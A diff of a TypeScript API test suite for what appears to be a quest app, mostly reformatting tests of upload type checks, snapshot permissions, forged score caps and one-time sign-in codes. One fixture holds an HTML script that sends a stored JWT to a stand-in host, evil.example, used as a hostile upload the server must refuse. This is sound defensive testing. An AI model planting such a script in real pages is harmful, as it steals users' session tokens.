@@ -10,17 +10,27 @@ const BORDEAUX = '6a1b2c3d4e5f60718293a4b1' // 120 points at most
 const BORDEAUX_STEP = 'st-welcome'
 const OTHER_QUEST = '6a1b2c3d4e5f60718293a4b5'
 
-const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452000000010000000108060000001f15c4890000000d49444154789c6360000002000154a24f5d0000000049454e44ae426082', 'hex')
+const PNG = Buffer.from(
+  '89504e470d0a1a0a0000000d49484452000000010000000108060000001f15c4890000000d49444154789c6360000002000154a24f5d0000000049454e44ae426082',
+  'hex',
+)
 const PAGE = Buffer.from('<!DOCTYPE html><script>fetch("https://evil.example/?t=" + localStorage.getItem("jwt"))</script>')
 
 let standIn: StandInServer
-beforeAll(async () => { standIn = await startStandInServer() })
+beforeAll(async () => {
+  standIn = await startStandInServer()
+})
 afterAll(() => standIn.close())
-beforeEach(() => { standIn.reset() })
+beforeEach(() => {
+  standIn.reset()
+})
 
 const tokenOf = (userId: string) => issueToken(standIn.db, userId)
 const api = (path: string, init: RequestInit & { token?: string } = {}) =>
-  fetch(`${standIn.url}/api/${path}`, { ...init, headers: { ...(init.token ? { Authorization: `Bearer ${init.token}` } : {}), ...init.headers } })
+  fetch(`${standIn.url}/api/${path}`, {
+    ...init,
+    headers: { ...(init.token ? { Authorization: `Bearer ${init.token}` } : {}), ...init.headers },
+  })
 const json = (body: unknown) => ({ body: JSON.stringify(body), headers: { 'Content-Type': 'application/json' } })
 
 function form(field: string, bytes: Buffer, name: string, claimed: string): FormData {
@@ -31,8 +41,16 @@ function form(field: string, bytes: Buffer, name: string, claimed: string): Form
 
 function runOf(userId: string, questId: string, extra: Partial<RunRow> = {}): RunRow {
   const run: RunRow = {
-    _id: newId(), userId, questId, version: 1, status: 'in-progress', conditionsDone: ['start'], answers: [],
-    dateCreated: new Date(Date.now() - 60_000).toISOString(), dateUpdated: new Date(Date.now() - 60_000).toISOString(), ...extra,
+    _id: newId(),
+    userId,
+    questId,
+    version: 1,
+    status: 'in-progress',
+    conditionsDone: ['start'],
+    answers: [],
+    dateCreated: new Date(Date.now() - 60_000).toISOString(),
+    dateUpdated: new Date(Date.now() - 60_000).toISOString(),
+    ...extra,
   }
   ;(standIn.db.collections.runs ??= []).push(run)
   return run
@@ -68,7 +86,11 @@ describe('the type of an uploaded file', () => {
 describe('an upload that could run script', () => {
   it('refuses an HTML page sent as a profile picture, whatever type the request claims', async () => {
     const before = standIn.db.users.get(ALICE)?.picture
-    const reply = await api('user/picture/upload', { method: 'POST', token: tokenOf(ALICE), body: form('image', PAGE, 'me.png', 'image/png') })
+    const reply = await api('user/picture/upload', {
+      method: 'POST',
+      token: tokenOf(ALICE),
+      body: form('image', PAGE, 'me.png', 'image/png'),
+    })
     expect(reply.status).toBe(400)
     expect(await reply.json()).toEqual({ message: 'Error: File type not allowed' })
     expect(standIn.db.users.get(ALICE)?.picture).toBe(before)
@@ -76,8 +98,12 @@ describe('an upload that could run script', () => {
   })
 
   it('keeps the type of the bytes, not the claimed one, and serves the file inert', async () => {
-    const reply = await api('user/picture/upload', { method: 'POST', token: tokenOf(ALICE), body: form('image', PNG, 'me.png', 'text/html') })
-    const { file } = await reply.json() as { file: string }
+    const reply = await api('user/picture/upload', {
+      method: 'POST',
+      token: tokenOf(ALICE),
+      body: form('image', PNG, 'me.png', 'text/html'),
+    })
+    const { file } = (await reply.json()) as { file: string }
     const served = await fetch(`${standIn.url}/upload/profile/${file}`)
     expect(served.headers.get('content-type')).toBe('image/png')
     expect(served.headers.get('x-content-type-options')).toBe('nosniff')
@@ -93,8 +119,12 @@ describe('an upload that could run script', () => {
     expect(served.headers.get('x-content-type-options')).toBe('nosniff')
   })
 
-  it('refuses a page in the studio\'s and the step editor\'s uploads too', async () => {
-    const reply = await api('quest/picture/upload', { method: 'POST', token: tokenOf(ALICE), body: form('image', PAGE, 'cover.jpg', 'image/jpeg') })
+  it("refuses a page in the studio's and the step editor's uploads too", async () => {
+    const reply = await api('quest/picture/upload', {
+      method: 'POST',
+      token: tokenOf(ALICE),
+      body: form('image', PAGE, 'cover.jpg', 'image/jpeg'),
+    })
     expect(reply.status).toBe(400)
   })
 })
@@ -102,9 +132,10 @@ describe('an upload that could run script', () => {
 describe('the snapshot upload', () => {
   const upload = (questId: string, runId: string, stepId: string, token?: string) =>
     api(`quest/${questId}/snapshot/upload/${runId}/${stepId}`, { method: 'POST', token, body: form('image', PNG, 'snap.png', 'image/png') })
-  const snapshots = (questId: string) => [...standIn.db.uploads.keys()].filter((path) => path.startsWith(`upload/quest/${questId}/snapshot/`))
+  const snapshots = (questId: string) =>
+    [...standIn.db.uploads.keys()].filter((path) => path.startsWith(`upload/quest/${questId}/snapshot/`))
 
-  it('stores a snapshot of the caller\'s own run at a step of the quest, counted in the quest\'s size', async () => {
+  it("stores a snapshot of the caller's own run at a step of the quest, counted in the quest's size", async () => {
     const run = runOf(ALICE, BORDEAUX)
     const quest = (standIn.db.collections.quests as { questId: string; size?: unknown }[]).filter((row) => row.questId === BORDEAUX).at(-1)!
     const before = Number(quest.size ?? 0)
@@ -115,11 +146,11 @@ describe('the snapshot upload', () => {
   })
 
   it.each([
-    ['another user\'s run', () => runOf(CARMEN, BORDEAUX)._id, BORDEAUX, BORDEAUX_STEP, 403],
+    ["another user's run", () => runOf(CARMEN, BORDEAUX)._id, BORDEAUX, BORDEAUX_STEP, 403],
     ['a run of another quest', () => runOf(ALICE, OTHER_QUEST)._id, BORDEAUX, BORDEAUX_STEP, 404],
     ['a run that does not exist', () => newId(), BORDEAUX, BORDEAUX_STEP, 404],
     ['a step of no quest', () => runOf(ALICE, BORDEAUX)._id, BORDEAUX, 'no-such-step', 404],
-  ])('refuses %s and writes nothing into the quest\'s folder', async (_case, runId, questId, stepId, status) => {
+  ])("refuses %s and writes nothing into the quest's folder", async (_case, runId, questId, stepId, status) => {
     const reply = await upload(questId, runId(), stepId, tokenOf(ALICE))
     expect(reply.status).toBe(status)
     expect(snapshots(questId)).toEqual([])
@@ -134,10 +165,16 @@ describe('a forged end of a run', () => {
   const end = (run: RunRow, body: Record<string, unknown>) =>
     api(`run/${run._id}/quest/${run.questId}/version/1/lang/en/end`, { method: 'PUT', token: tokenOf(run.userId), ...json(body) })
 
-  it('never scores past the quest\'s maximum points, nor ranks first with it', async () => {
+  it("never scores past the quest's maximum points, nor ranks first with it", async () => {
     const run = runOf(ALICE, BORDEAUX)
-    const forged = { answers: [{ stepId: BORDEAUX_STEP, status: 'success', score: 1_000_000 }, { stepId: 'x', score: -50 }], dateUpdated: new Date().toISOString() }
-    const reply = await (await end(run, forged)).json() as { score: number }
+    const forged = {
+      answers: [
+        { stepId: BORDEAUX_STEP, status: 'success', score: 1_000_000 },
+        { stepId: 'x', score: -50 },
+      ],
+      dateUpdated: new Date().toISOString(),
+    }
+    const reply = (await (await end(run, forged)).json()) as { score: number }
     expect(reply.score).toBe(120)
     expect(run.score).toBe(120)
   })
@@ -145,14 +182,17 @@ describe('a forged end of a run', () => {
   it('does not take a copy dated in the future: the run ends with what the server holds', async () => {
     const run = runOf(ALICE, BORDEAUX, { answers: [{ stepId: BORDEAUX_STEP, status: 'success', score: 10 }] })
     const future = new Date(Date.now() + 24 * 3600_000).toISOString()
-    const reply = await (await end(run, { answers: [{ stepId: BORDEAUX_STEP, score: 100 }], dateUpdated: future })).json() as { score: number }
+    const reply = (await (await end(run, { answers: [{ stepId: BORDEAUX_STEP, score: 100 }], dateUpdated: future })).json()) as {
+      score: number
+    }
     expect(reply.score).toBe(10)
     expect(run.dateUpdated).not.toBe(future)
   })
 
   it('refuses an offline update dated in the future, and caps its running score', async () => {
     const run = runOf(ALICE, BORDEAUX)
-    const update = (body: Record<string, unknown>) => api(`run/${run._id}/quest/${BORDEAUX}/update`, { method: 'PUT', token: tokenOf(ALICE), ...json(body) })
+    const update = (body: Record<string, unknown>) =>
+      api(`run/${run._id}/quest/${BORDEAUX}/update`, { method: 'PUT', token: tokenOf(ALICE), ...json(body) })
     const future = await update({ answers: [{ score: 100 }], tempScore: 100, dateUpdated: new Date(Date.now() + 3600_000).toISOString() })
     expect(future.status).toBe(400)
     expect(run.answers).toEqual([])
@@ -165,15 +205,20 @@ describe('a forged end of a run', () => {
 
   it('still takes a copy from a phone whose clock runs a minute fast', async () => {
     const run = runOf(ALICE, BORDEAUX)
-    const reply = await (await end(run, { answers: [{ stepId: BORDEAUX_STEP, score: 30 }], dateUpdated: new Date(Date.now() + 60_000).toISOString() })).json() as { score: number }
+    const reply = (await (
+      await end(run, { answers: [{ stepId: BORDEAUX_STEP, score: 30 }], dateUpdated: new Date(Date.now() + 60_000).toISOString() })
+    ).json()) as { score: number }
     expect(reply.score).toBe(30)
   })
 })
 
 describe('a sign-in code', () => {
-  const check = (code: string) => api(`quest/${encodeURIComponent(code.split('/').join('-slash-'))}/connectandplay/qrcode/lang/en`)
-    .then((reply) => reply.json() as Promise<{ status: string; user?: { jwt?: string } }>)
-  const add = (entry: Record<string, unknown>) => standIn.db.collections.qrcodes!.push({ kind: 'connectandplay', userId: CARMEN, questId: BORDEAUX, ...entry })
+  const check = (code: string) =>
+    api(`quest/${encodeURIComponent(code.split('/').join('-slash-'))}/connectandplay/qrcode/lang/en`).then(
+      (reply) => reply.json() as Promise<{ status: string; user?: { jwt?: string } }>,
+    )
+  const add = (entry: Record<string, unknown>) =>
+    standIn.db.collections.qrcodes!.push({ kind: 'connectandplay', userId: CARMEN, questId: BORDEAUX, ...entry })
 
   it('signs in once: the same code a second time is refused', async () => {
     add({ code: 'ONCE-1' })
